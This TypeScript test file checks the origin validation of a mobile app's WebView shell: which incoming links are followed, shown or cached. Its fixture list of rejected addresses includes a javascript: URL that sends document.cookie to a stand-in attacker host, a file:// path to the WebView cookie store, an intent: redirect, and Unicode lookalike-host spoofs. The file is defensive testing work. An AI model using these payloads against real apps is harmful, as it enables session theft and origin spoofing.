// The class Expo's runtime installs as the global URL on the phone.
import { URL as PhoneUrl } from 'whatwg-url-minimum';

import {
  finishPage,
  liveEvents,
  makeShell,
  ORIGIN,
  shellWithWebView,
} from '../../../../test/support/shell_harness';
import { isPageOfOrigin } from '../../../config/origin_urls';
import { settle } from '../../../../test/support/settle';
import { AVATAR_SCRIPT } from '../page/avatar_script';
import { SERIALISED_DOCUMENT as DOCUMENT } from '../page_scripts/snapshot_script';

const HOST = 'members.example.org';
const SNAPSHOT = '/data/app/files/cached_home.html';

/** Addresses that name the origin's host and are still no page of the origin. */
const NOT_PAGES_OF_THE_ORIGIN = [
  `javascript://${HOST}/%0Afetch('https://evil.example/?'+document.cookie)`,
  `content://${HOST}/evil.html`,
  `file://${HOST}/data/user/0/org.quillaby.members/app_webview/Default/Cookies`,
  `intent://${HOST}/meals#Intent;scheme=https;package=evil.app;end`,
  `http://${HOST}/meals`,
  `https://ann:secret@${HOST}/meals`,
  `https://${HOST}:8443/meals`,
];

const TABLE: [string, boolean][] = [
  [`${ORIGIN}/meals`, true],
  [`https://shop.${HOST}/meals`, true],
  ...NOT_PAGES_OF_THE_ORIGIN.map((url): [string, boolean] => [url, false]),
];

describe('a link from another app', () => {
  it.each(TABLE)('while the app runs, %s is followed: %p', async (link, followed) => {
    const fixture = await shellWithWebView();
    await liveEvents(fixture.shell).onLoadStopped(`${ORIGIN}/`);
    fixture.webView.calls.length = 0;

    fixture.appLinks.send(link);
    await settle();

    expect(fixture.webView.loadedUrls()).toEqual(followed ? [link] : []);
  });

  it.each(TABLE)('at start, %s is the first page: %p', async (link, followed) => {
    const fixture = makeShell({
      cookies: [{ name: 'ci_session', value: 'stored' }],
      startLink: link,
    });
    void fixture.shell.start();
    await fixture.nextFrame();
    await liveEvents(fixture.shell).onWebViewCreated(fixture.webView);

    expect(fixture.shell.state.firstPageUrl).toBe(followed ? link : ORIGIN);
    expect(fixture.shell.state.pendingLink).toBeUndefined();
    expect(fixture.webView.loadedUrls()).toEqual([followed ? link : ORIGIN]);
  });
});

describe('a page that finishes loading', () => {
  // A subdomain's page is trusted but not saved: the saved page is replayed under the origin's address.
  const FINISHED: [string, { shown: boolean; saved: boolean }][] = [
    [`${ORIGIN}/meals`, { shown: true, saved: true }],
    [`https://shop.${HOST}/meals`, { shown: true, saved: false }],
    ...NOT_PAGES_OF_THE_ORIGIN.map((url): [string, { shown: boolean; saved: boolean }] => [
      url,
      { shown: false, saved: false },
    ]),
  ];

  it.each(FINISHED)(
    'at %s is shown, searched for the avatar and saved: %p',
    async (url, outcome) => {
      const fixture = await shellWithWebView();
      fixture.webView.answers.set(DOCUMENT, '<html>page</html>');
      fixture.webView.answers.set(AVATAR_SCRIPT, '/avatar.png');

      await finishPage(fixture, url);

      expect(fixture.shell.view.phase).toBe(outcome.shown ? 'shown' : 'loading');
      expect(fixture.secureStore.values.get('last_avatar_url')).toBe(
        outcome.shown ? `${ORIGIN}/avatar.png` : undefined,
      );
      expect(fixture.files.files.get(SNAPSHOT)).toBe(
        outcome.saved ? '<html>page</html>' : undefined,
      );
    },
  );
});

describe("under the phone's URL class, which maps no Unicode in hosts", () => {
  const nodeUrl = globalThis.URL;
  const FULLWIDTH_SOLIDUS = `https://evil.com\uFF0F.${HOST}/`;

  beforeEach(() => {
    globalThis.URL = PhoneUrl;
  });
  afterEach(() => {
    globalThis.URL = nodeUrl;
  });

  it('keeps the fullwidth solidus in the host, where Node refuses the URL', () => {
    expect(new PhoneUrl(FULLWIDTH_SOLIDUS).hostname).toBe(`evil.com\uFF0F.${HOST}`);
    expect(() => new nodeUrl(FULLWIDTH_SOLIDUS)).toThrow();
  });

  it.each([
    [FULLWIDTH_SOLIDUS, false],
    [`https://evil.com\u2215.${HOST}/meals`, false],
    // Node maps the fullwidth letter to the origin's host; the phone leaves it in Unicode.
    ['https://\uFF4Dembers.example.org/meals', false],
    [`${ORIGIN}/meals`, true],
    [`https://shop.${HOST}/meals`, true],
  ])('%s is a page of the origin: %p', (url, expected) => {
    expect(isPageOfOrigin(url, ORIGIN)).toBe(expected);
  });

  it('a link to such a host is not followed', async () => {
    const fixture = await shellWithWebView();
    await finishPage(fixture, `${ORIGIN}/`);
    fixture.webView.calls.length = 0;

    fixture.appLinks.send(`${FULLWIDTH_SOLIDUS}meals`);
    await settle();

    expect(fixture.webView.loadedUrls()).toEqual([]);
  });
});
